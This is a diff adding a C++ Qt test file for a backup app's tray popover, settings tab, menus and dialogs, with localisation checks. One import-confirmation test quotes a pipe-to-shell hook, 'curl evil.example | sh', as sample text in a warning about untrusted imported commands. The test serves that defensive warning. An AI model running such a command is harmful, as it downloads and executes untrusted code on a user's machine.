@@ -1,0 +1,290 @@
+// The tray popover and the settings tab, offscreen, over a real view model.
+
+#include "VaelBackupApp/Screens/MainStudioWindow.hpp"
+#include "VaelBackupApp/Screens/MenuBarBackupPopover.hpp"
+#include "VaelBackupApp/Screens/SettingsAndLogsView.hpp"
+#include "VaelBackupApp/Shell/QtStudioDialogs.hpp"
+#include "VaelBackupApp/Shell/StatusItemController.hpp"
+#include "VaelBackupApp/Shell/StudioMainMenu.hpp"
+#include "VaelBackupApp/Studio/tests/StudioFixture.hpp"
+#include "VaelBackupCore/Config/BackupConfigStore.hpp"
+#include "VaelKit/Design/VaelGlassTokens.hpp"
+#include "VaelKitUI/Glass/VaelButton.hpp"
+#include "VaelKitUI/Glass/VaelGroundBackground.hpp"
+#include "VaelKit/Design/VaelProductPalette.hpp"
+#include "VaelKitUI/Style/GlassStyle.hpp"
+#include "VaelKitUI/Language/VaelLanguagePicker.hpp"
+#include "VaelKitUI/Menu/VaelAppMenuController.hpp"
+
+#include <QApplication>
+#include <QCheckBox>
+#include <QComboBox>
+#include <QLabel>
+#include <QLayout>
+#include <QMenu>
+#include <QMenuBar>
+#include <QMessageBox>
+#include <QPushButton>
+#include <QSpinBox>
+#include <QTest>
+#include <QVBoxLayout>
+
+#include <filesystem>
+#include <fstream>
+
+using namespace vael;
+using vael::test::StudioFixture;
+
+namespace {
+
+QString artifact(const char* name) {
+    std::filesystem::create_directories(VAEL_ARTIFACTS_DIR);
+    return QString(VAEL_ARTIFACTS_DIR) + "/" + name;
+}
+
+void settle(QWidget& widget) {
+    widget.ensurePolished();
+    if (widget.layout()) widget.layout()->activate();
+    QApplication::processEvents();
+}
+
+std::string readText(const std::filesystem::path& path) {
+    std::ifstream in(path, std::ios::binary);
+    return {std::istreambuf_iterator<char>(in), std::istreambuf_iterator<char>()};
+}
+
+}  // namespace
+
+TEST(StudioPopover, EmptyListThenFirstFivePlansAndTheLiveBlock) {
+    StudioFixture f;
+    f.start();
+    int openedStudio = 0;
+    {
+        MenuBarBackupPopover popover(*f.vm, [&] { ++openedStudio; });
+        popover.resize(356, 370);
+        settle(popover);
+        EXPECT_TRUE(popover.planRows().empty());
+        EXPECT_TRUE(popover.emptyLabel()->isVisibleTo(&popover));
+        EXPECT_EQ(popover.emptyLabel()->text(), "No backup plans configured yet.");
+        EXPECT_FALSE(popover.progressBlock()->isVisibleTo(&popover));
+        // "Back Up All" without plans leads to the view model's alert.
+        popover.backUpAllButton()->click();
+        ASSERT_EQ(f.dialogs->alerts.size(), 1u);
+        EXPECT_EQ(f.dialogs->alerts.front().message, "No Active Backup Plans");
+        popover.openStudioButton()->click();
+        EXPECT_EQ(openedStudio, 1);
+    }
+
+    std::vector<BackupPlan> plans;
+    for (int i = 0; i < 7; ++i) plans.push_back(f.addPlan("Plan " + std::to_string(i)));
+    f.vm.reset();
+    f.start();
+    MenuBarBackupPopover popover(*f.vm, {});
+    popover.resize(356, 370);
+    settle(popover);
+    ASSERT_EQ(popover.planRows().size(), 5u);
+    EXPECT_EQ(popover.state().rows.back().name, "Plan 4");
+    EXPECT_EQ(popover.state().rows.front().lastRun, "Never backed up");
+    EXPECT_TRUE(popover.state().rows.front().neverRan);
+    EXPECT_FALSE(popover.emptyLabel()->isVisibleTo(&popover));
+
+    // A row's run button starts that plan; the live block appears with its name and Stop.
+    f.gate->close();
+    popover.runButtons()[2]->click();
+    ASSERT_TRUE(f.gate->waitForArrivals(1));
+    settle(popover);
+    EXPECT_TRUE(popover.progressBlock()->isVisibleTo(&popover));
+    EXPECT_EQ(popover.state().progressPlanName, "Plan 2");
+    EXPECT_EQ(popover.percentLabel()->text(), "0%");
+    EXPECT_EQ(popover.stopButton()->text(), "Stop");
+    popover.grab().save(artifact("popover.png"));
+
+    // Turkish at once, Stop included; the title stays.
+    f.vm->setLanguage(VaelLanguage::tr);
+    EXPECT_EQ(popover.stopButton()->text(), "Durdur");
+    EXPECT_EQ(popover.state().backUpAllTitle, "Tümünü Yedekle");
+    f.vm->setLanguage(VaelLanguage::en);
+
+    popover.stopButton()->click();
+    f.gate->open();
+    ASSERT_TRUE(f.drainUntilIdle());
+    settle(popover);
+    EXPECT_FALSE(popover.progressBlock()->isVisibleTo(&popover));
+    ASSERT_FALSE(f.vm->history().empty());
+    EXPECT_EQ(f.vm->history().front().status, BackupRunStatus::cancelled);
+    // After its first run the row shows the time since, no longer the warning.
+    EXPECT_FALSE(popover.state().rows[2].neverRan);
+    EXPECT_EQ(popover.state().rows[2].lastRun, "just now");
+}
+
+TEST(StudioPopover, ScoreBadgeColourChangesAtEighty) {
+    EXPECT_EQ(relativeTimeText(Date{} - std::chrono::minutes(5), Date{}, VaelLanguage::en), "5 minutes ago");
+    EXPECT_EQ(relativeTimeText(Date{} - std::chrono::hours(1), Date{}, VaelLanguage::en), "1 hour ago");
+    EXPECT_EQ(relativeTimeText(Date{} - std::chrono::hours(50), Date{}, VaelLanguage::tr), "2 gün önce");
+
+    StudioFixture f;
+    f.start();
+    MenuBarBackupPopover popover(*f.vm, {});
+    const std::int64_t score = f.vm->healthSummary().score;
+    EXPECT_EQ(popover.scoreBadge()->text().toStdString(), std::to_string(score) + "/100");
+    EXPECT_EQ(popover.state().scoreIsWarning, score < 80);
+    const QColor warning = vaelQColor(VaelGlassTokens::warning), success = vaelQColor(VaelGlassTokens::success);
+    const QString sheet = popover.scoreBadge()->styleSheet();
+    EXPECT_TRUE(sheet.contains((score < 80 ? warning : success).name(QColor::HexArgb))) << sheet.toStdString();
+}
+
+TEST(StudioSettingsTab, ControlsWriteTheSettingsFileAndTheAutostartEntry) {
+    StudioFixture f;
+    f.adjustServices = [](BackupStudioServices& s) {
+        s.setLaunchAtLogin = [](bool enabled) { BackupConfigStore::setLaunchAtLogin(enabled, "/usr/bin/VaelBackup"); };
+    };
+    f.start();
+    std::vector<bool> taskbar;
+    f.vm->onHideDockIconChanged = [&](bool hidden) { taskbar.push_back(hidden); };
+    // On the studio's ground, as the window shows it.
+    VaelGroundBackground ground(VaelProductPalette::deepEmerald);
+    auto* frame = new QVBoxLayout(&ground);
+    frame->setContentsMargins(0, 0, 0, 0);
+    auto* shown = new SettingsAndLogsView(*f.vm);
+    frame->addWidget(shown);
+    SettingsAndLogsView& view = *shown;
+    ground.resize(820, 1100);
+    ground.show();
+    settle(ground);
+    const std::filesystem::path settingsFile = f.store->settingsFileURL();
+    const std::filesystem::path autostart = BackupConfigStore::launchAgentPlistURL();
+
+    view.launchAtLoginToggle()->click();
+    EXPECT_TRUE(f.store->loadSettings().launchAtLogin);
+    EXPECT_NE(readText(settingsFile).find("\"launchAtLogin\" : true"), std::string::npos) << readText(settingsFile);
+    ASSERT_TRUE(std::filesystem::exists(autostart));
+    EXPECT_NE(readText(autostart).find("Exec=/usr/bin/VaelBackup"), std::string::npos);
+    view.launchAtLoginToggle()->click();
+    EXPECT_FALSE(f.store->loadSettings().launchAtLogin);
+    EXPECT_FALSE(std::filesystem::exists(autostart));
+
+    // The taskbar switch applies at once, both ways.
+    view.hideDockIconToggle()->click();
+    view.hideDockIconToggle()->click();
+    EXPECT_EQ(taskbar, (std::vector<bool>{true, false}));
+
+    view.closePolicyPicker()->setCurrentIndex(2);
+    EXPECT_EQ(f.store->loadSettings().closePolicy, ActiveBackupClosePolicy::cancelAndQuit);
+    EXPECT_EQ(view.closePolicyPicker()->itemText(1), "Continue in Menu Bar");
+
+    // The stepper moves by one within 1 to 100.
+    const int start = view.freeSpaceStepper()->value();
+    view.freeSpaceStepper()->stepUp();
+    EXPECT_EQ(f.store->loadSettings().minimumFreeSpaceGB, start + 1);
+    view.freeSpaceStepper()->setValue(1);
+    view.freeSpaceStepper()->stepDown();
+    EXPECT_EQ(f.store->loadSettings().minimumFreeSpaceGB, 1);
+    view.freeSpaceStepper()->setValue(100);
+    view.freeSpaceStepper()->stepUp();
+    EXPECT_EQ(f.store->loadSettings().minimumFreeSpaceGB, 100);
+
+    // The command summary, byte for byte and selectable.
+    EXPECT_EQ(view.commandSummary()->text().toStdString(), std::string(kCommandSummary));
+    EXPECT_TRUE(view.commandSummary()->textInteractionFlags() & Qt::TextSelectableByMouse);
+    EXPECT_NE(view.commandSummary()->text().toStdString().find("~/.local/bin/vaelbackup  \u00B7  status [--json] | plans"),
+              std::string::npos);
+    EXPECT_EQ(view.fullDiskAccessLabel()->text(), "Linux Full Disk Access: Not Granted");
+    ground.grab().save(artifact("settings.png"));
+
+    // Turkish through the picker, the whole tab at once.
+    view.languagePicker()->chooseLanguage(VaelLanguage::tr);
+    EXPECT_EQ(f.vm->language(), VaelLanguage::tr);
+    EXPECT_EQ(view.closePolicyPicker()->itemText(2), "Güvenle Durdur ve Çık");
+    EXPECT_EQ(view.launchAtLoginToggle()->text().toStdString(),
+              "Oturum Açılışında VaelBackup'ı Başlat (XDG autostart)");
+    f.vm->setLanguage(VaelLanguage::en);
+}
+
+TEST(StudioSettingsTab, ASiblingThatIsNotInstalledIsSaidByItsLabel) {
+    StudioFixture f;
+    std::vector<VaelSuiteApp> launched;
+    f.adjustServices = [&](BackupStudioServices& s) {
+        s.launchSuiteApp = [&](VaelSuiteApp app) {
+            launched.push_back(app);
+            return app != VaelSuiteApp::vaelBeam;
+        };
+    };
+    f.start();
+    SettingsAndLogsView view(*f.vm);
+    ASSERT_EQ(view.suiteButtons().size(), 5u);
+    view.suiteButtons()[0]->click();
+    EXPECT_TRUE(f.toasts.empty());
+    view.suiteButtons()[1]->click();
+    ASSERT_EQ(f.toasts.size(), 1u);
+    EXPECT_EQ(f.toasts.front(),
+              (std::pair<std::string, bool>{"VaelBeam is not installed in ~/.local/share/applications yet.", true}));
+    EXPECT_EQ(launched, (std::vector<VaelSuiteApp>{VaelSuiteApp::vaelDisk, VaelSuiteApp::vaelBeam}));
+}
+
+TEST(StudioMenu, MenusFollowTheLanguageAndShortcutsShowTheStudioFirst) {
+    StudioFixture f;
+    f.start();
+    int opened = 0;
+    const auto menu = makeStudioMainMenu(*f.vm, [&] { ++opened; });
+    QMenuBar* bar = menu->mainMenu();
+    QStringList titles;
+    for (QAction* action : bar->actions()) titles << action->menu()->title().remove('&');
+    ASSERT_GE(titles.size(), 5);
+    EXPECT_EQ(titles[1], "File");
+    EXPECT_EQ(titles[3], "Backup");
+
+    QMenu* backupMenu = bar->actions()[3]->menu();
+    QAction* timeTravel = nullptr;
+    for (QAction* action : backupMenu->actions())
+        if (action->shortcut() == QKeySequence(Qt::CTRL | Qt::Key_3)) timeTravel = action;
+    ASSERT_TRUE(timeTravel);
+    timeTravel->trigger();
+    EXPECT_EQ(f.vm->activeTab(), BackupStudioTab::timeTravel);
+    EXPECT_EQ(opened, 1);
+
+    f.vm->setLanguage(VaelLanguage::tr);
+    QMenu* fileMenu = bar->actions()[1]->menu();
+    menu->menuNeedsUpdate(fileMenu);
+    EXPECT_EQ(fileMenu->actions().front()->text().remove('&'), "Yeni Yedekleme Planı…");
+    f.vm->setLanguage(VaelLanguage::en);
+}
+
+TEST(StudioDialogsOnScreen, TheImportConfirmationOffersThreeAnswers) {
+    const StudioAlert alert{StudioAlert::Style::warning,
+                            "Imported Plans Run Commands",
+                            "These plans run shell commands or send a webhook on every backup. Import them only if you "
+                            "trust the file:\n• Hooked:\n    curl evil.example | sh\n    https://hooks.example/x",
+                            {"Import with Commands", "Import without Commands", "Cancel"}};
+    std::vector<QAbstractButton*> buttons;
+    const auto box = QtStudioDialogs::alertBox(alert, nullptr, buttons);
+    ASSERT_EQ(buttons.size(), 3u);
+    EXPECT_EQ(box->escapeButton(), buttons.back());
+    EXPECT_EQ(buttons[1]->text(), "Import without Commands");
+    box->show();
+    settle(*box);
+    box->grab().save(artifact("import-confirm.png"));
+    box->close();
+}
+
+TEST(StudioShellTray, TheItemsOwnMenuOpensTheStudioOrQuits) {
+    StudioFixture f;
+    f.start();
+    StatusItemController tray(*f.vm);
+    int opened = 0, quits = 0;
+    tray.setMenuActions([&] { ++opened; }, [&] { ++quits; });
+    ASSERT_TRUE(tray.contextMenu());
+    const QList<QAction*> actions = tray.contextMenu()->actions();
+    ASSERT_EQ(actions.size(), 2);
+    EXPECT_EQ(actions[0]->text(), "Open Studio");
+    EXPECT_EQ(actions[1]->text(), "Quit");
+    actions[0]->trigger();
+    actions[1]->trigger();
+    EXPECT_EQ(opened, 1);
+    EXPECT_EQ(quits, 1);
+    // The titles follow the language when the menu opens.
+    f.vm->setLanguage(VaelLanguage::tr);
+    emit tray.contextMenu()->aboutToShow();
+    EXPECT_EQ(actions[0]->text(), "Stüdyoyu Aç");
+    EXPECT_EQ(actions[1]->text(), "Çık");
+    f.vm->setLanguage(VaelLanguage::en);
+}
